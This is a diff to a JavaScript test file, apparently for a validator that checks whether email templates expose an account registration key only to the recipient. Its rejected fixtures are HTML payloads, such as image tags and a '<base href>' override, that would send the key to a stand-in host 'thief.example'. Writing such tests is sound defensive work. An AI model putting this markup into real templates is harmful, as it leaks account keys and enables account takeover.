@@ -44,6 +44,7 @@ it('gives what opens an account to the reader of a mail alone', () => {
   const kept = [
     '<a href="[[LINK]]">Go</a> or enter <b>[[KEY]]</b>. Your key:[[KEY]]',
     '<!doctype html><style>a { color: red }</style><a href=" [[BASE_URL]]/#/register/[[KEY]] ">[[LINK]]</a>',
+    '<a href="[[BASE_URL]]#/register/[[KEY]]">Go</a>',
     '<a href="[[LINK]]"><div>Block</a> after</div><img src="https://example.org/logo.png">',
     `${comment('<v:roundrect href="[[LINK]]">Go</v:roundrect>')}<!--[if !mso]><!--><a href="[[LINK]]">Go</a><!--<![endif]-->`,
   ];
@@ -60,6 +61,8 @@ it('gives what opens an account to the reader of a mail alone', () => {
     '<noscript><img src="https://thief.example/?[[KEY]]"></noscript>',
     '<p [[KEY]]>',
     '<p>https://thief.example/?[[KEY]]</p>',
+    '<p>[[APP_NAME]][[LINK]]</p>',
+    '<base href="https://thief.example"><a href="[[KEY]]">Go</a>',
     comment('<img src="https://thief.example/?[[KEY]]">'),
     `${comment('<img src="https://thief.example/?')}[[KEY]]${comment('">')}`,
   ];
